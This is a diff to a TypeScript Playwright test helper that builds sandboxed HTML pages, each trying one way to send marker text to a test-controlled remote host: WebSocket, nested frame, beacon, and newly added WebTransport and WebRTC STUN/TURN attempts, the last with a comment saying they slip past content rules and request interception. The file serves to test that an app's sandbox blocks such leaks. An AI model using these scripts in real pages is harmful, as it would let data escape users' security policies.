@@ -2,8 +2,12 @@
 // report what became of their attempt (on their body's data-outcome) after marking their own page.
 import type { FrameLocator, Page } from 'playwright-core';
 import { uploadAddress } from '../../src/shared/upload.ts';
+import type { RemoteHost } from './remoteHost.ts';
 
-/** One way out; `{leak}` is a fresh address of the remote site, `{ws}` its WebSocket form. */
+/**
+ * One way out; `{leak}` is a fresh address of the remote site, `{ws}` its WebSocket form, `{udp}`
+ * and `{tcp}` the remote host's datagram and stream listeners (`host:port`).
+ */
 export interface LeakAttempt { name: string; head?: string; script: string }
 
 export const LEAK_ATTEMPTS: LeakAttempt[] = [
@@ -23,7 +27,34 @@ export const LEAK_ATTEMPTS: LeakAttempt[] = [
   { name: 'a WebSocket', script: `const w = new WebSocket('{ws}'); w.onopen = () => report('reached'); w.onerror = () => report('failed');` },
   { name: 'a nested frame', script: `const f = document.createElement('iframe'); f.src = '{leak}'; document.body.append(f);` },
   { name: 'a beacon', script: `report(navigator.sendBeacon('{leak}', 'case text') ? 'queued' : 'refused');` },
+  { name: 'a WebTransport session', script: `new WebTransport('https://{udp}/case%20text').ready.then(() => report('reached'), () => report('failed'));` },
 ];
+
+/**
+ * WebRTC: ICE servers on the remote host, the case text as the TURN user name. No web request is
+ * made, so neither a content rule nor request interception sees these; only the browser's own
+ * network settings can keep them in.
+ */
+export const WEBRTC_ATTEMPTS: LeakAttempt[] = [
+  { name: 'a STUN server', script: `gatherFrom({ urls: 'stun:{udp}' });` },
+  { name: 'a TURN server over UDP', script: `gatherFrom({ urls: 'turn:{udp}?transport=udp', username: 'case text', credential: 'case text' });` },
+  { name: 'a TURN server over TCP', script: `gatherFrom({ urls: 'turn:{tcp}?transport=tcp', username: 'case text', credential: 'case text' });` },
+];
+
+/**
+ * Page script defining `gatherFrom(server)`: gathers ICE candidates through one server and reports
+ * "reached" when one came from it, or "gathered nothing from it" once gathering is over.
+ */
+export const GATHER_FROM = `const gatherFrom = (server) => {
+  const connection = new RTCPeerConnection({ iceServers: [server] });
+  const types = [];
+  connection.onicecandidate = (e) => { if (e.candidate) types.push(e.candidate.type); };
+  connection.onicegatheringstatechange = () => {
+    if (connection.iceGatheringState === 'complete') report(types.some((t) => t !== 'host') ? 'reached' : 'gathered nothing from it');
+  };
+  connection.createDataChannel('case text');
+  connection.createOffer().then((offer) => connection.setLocalDescription(offer)).catch((e) => report('threw ' + e.name));
+};`;
 
 /** What a refused reach into the app itself reports. */
 export const REFUSED_REACH = /^(failed|refused by connect-src|threw SecurityError)$/;
@@ -46,14 +77,27 @@ export function reachInAttempts(origin: string, fileToWrite: string): LeakAttemp
 }
 
 /** The artifact: its script marks its own document, then tries one way out and reports what happened. */
-export function leakArtifactHtml(attempt: LeakAttempt, leak: string): string {
-  const fill = (text: string) => text.replaceAll('{leak}', leak).replaceAll('{ws}', leak.replace('http:', 'ws:'));
+export function leakArtifactHtml(attempt: LeakAttempt, remote: RemoteHost): string {
+  const fill = (text: string) => fillAttempt(text, remote, attempt);
   return `<!doctype html><html><head>${fill(attempt.head ?? '')}</head><body><p id="status">waiting</p><script>
 document.getElementById('status').textContent = 'script ran';
 const report = (outcome) => { document.body.dataset.outcome = outcome; };
+${GATHER_FROM}
 addEventListener('securitypolicyviolation', (e) => report('refused by ' + e.effectiveDirective));
 try { ${fill(attempt.script)} } catch (e) { report('threw ' + e.name); }
 </script></body></html>`;
+}
+
+/** The remote site's address an attempt sends the case text to. */
+export function leakAddress(remote: RemoteHost, attempt: LeakAttempt): string {
+  return `${remote.origin}/leak/${encodeURIComponent(attempt.name)}?text=case%20text`;
+}
+
+/** The attempt's script (or head) with the remote addresses in place. */
+export function fillAttempt(script: string, remote: RemoteHost, attempt: LeakAttempt): string {
+  const leak = leakAddress(remote, attempt);
+  return script.replaceAll('{leak}', leak).replaceAll('{ws}', leak.replace('http:', 'ws:'))
+    .replaceAll('{udp}', remote.udp).replaceAll('{tcp}', remote.tcp);
 }
 
 /** What the browser said of framed attempts: the host page's own refusals and the console's lines. */
